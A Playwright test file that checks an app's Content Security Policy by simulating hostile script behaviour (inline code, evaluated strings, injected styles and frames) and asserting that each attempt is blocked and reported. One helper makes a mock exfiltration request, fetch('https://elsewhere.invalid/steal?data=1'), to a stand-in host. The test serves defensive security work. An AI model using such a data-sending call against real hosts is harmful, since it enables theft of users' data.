import type { Frame, Page } from '@playwright/test';
import { answerPings, expect, expectPolicyViolations, PING_HOST, test } from './fixtures';
import { openFromDrawer, startApp } from './helpers';

const STEP_1 = 'downloaded_assets/custompage_1619012172_2ab8c9ff61/';

/** What a document's own policy blocked, as its violation events report it. */
async function watchViolations(target: Page | Frame): Promise<void> {
  await target.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { violations: string[] }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
    );
  });
}

const violations = (target: Page | Frame) =>
  target.evaluate(() => (window as unknown as { violations: string[] }).violations);

/** Tries what a hostile script would: inline code, evaluated code, a foreign host, a frame; returns what got through. */
function tryHostileThings(target: Page | Frame) {
  return target.evaluate(async () => {
    const marks = window as unknown as Record<string, boolean>;
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.head.append(script);
    // A timer given text is code evaluated by the page itself (the test's own evaluation may eval).
    (setTimeout as unknown as (code: string, ms: number) => void)('window.evalRan = true', 0);
    await new Promise((resolve) => setTimeout(resolve, 50));
    const evalRan = marks.evalRan === true;
    const fetched = await fetch('https://elsewhere.invalid/steal?data=1').then(
      () => true,
      () => false,
    );
    const style = document.createElement('style');
    style.textContent = 'body { visibility: hidden }';
    document.head.append(style);
    const styled = getComputedStyle(document.body).visibility === 'hidden';
    style.remove();
    return { inline: marks.inlineRan === true, evalRan, fetched, styled };
  });
}

test('the app runs under its policy: nothing inline or evaluated runs, no foreign host is reached, and each violation is reported', async ({
  app,
}) => {
  expectPolicyViolations();
  const { page, logs } = app;
  await answerPings(page);
  await startApp(page);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain(`connect-src 'self' https://${PING_HOST}`);
  expect(policy).not.toContain('unsafe-inline');
  expect(policy).not.toContain('unsafe-eval');

  await watchViolations(page);
  expect(await tryHostileThings(page)).toEqual({
    inline: false,
    evalRan: false,
    fetched: false,
    styled: false,
  });
  // A frame may show packaged pages and https pages only.
  await page.evaluate(() => {
    for (const src of ['http://example.com/', 'data:text/html,<p>x</p>']) {
      const frame = document.createElement('iframe');
      frame.src = src;
      document.body.append(frame);
    }
  });
  await expect
    .poll(() => violations(page))
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'script-src eval',
        'connect-src https://elsewhere.invalid/steal?data=1',
        'style-src-elem inline',
        // Reported by origin only, and a data address not at all.
        'frame-src http://example.com',
        'frame-src ',
      ]),
    );
  // The app's own debug log names each of them.
  await expect.poll(() => logs).toContain('Content-Security-Policy blocked inline (script-src-elem)');
  expect(logs).toContain(
    'Content-Security-Policy blocked https://elsewhere.invalid/steal?data=1 (connect-src)',
  );
  // The app itself is untouched: its styles and its screens work on.
  await expect(page.getByRole('button', { name: 'satrt' })).toBeVisible();
});

test('a packaged page has a policy of its own: its packaged scripts only, and no network', async ({
  app,
}) => {
  expectPolicyViolations();
  const { page } = app;
  await answerPings(page);
  await startApp(page);
  await openFromDrawer(page, 'step 1');
  await expect.poll(() => page.frames().some((f) => f.url().includes(STEP_1))).toBe(true);
  const frame = page.frames().find((f) => f.url().includes(STEP_1))!;
  await frame.waitForLoadState('load');
  const policy = await frame.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self'");
  // The page as packaged shows under it: its inline styles and its picture.
  expect(await frame.evaluate(() => getComputedStyle(document.body).marginTop)).toBe('0px');
  expect(
    await frame.evaluate(() => (document.querySelector('img.hero') as HTMLImageElement).naturalWidth),
  ).toBeGreaterThan(0);

  await watchViolations(frame);
  const result = await tryHostileThings(frame);
  expect(result).toMatchObject({ inline: false, evalRan: false, fetched: false });
  await expect
    .poll(() => violations(frame))
    .toEqual(
      expect.arrayContaining([
        'script-src-elem inline',
        'script-src eval',
        'connect-src https://elsewhere.invalid/steal?data=1',
      ]),
    );
});
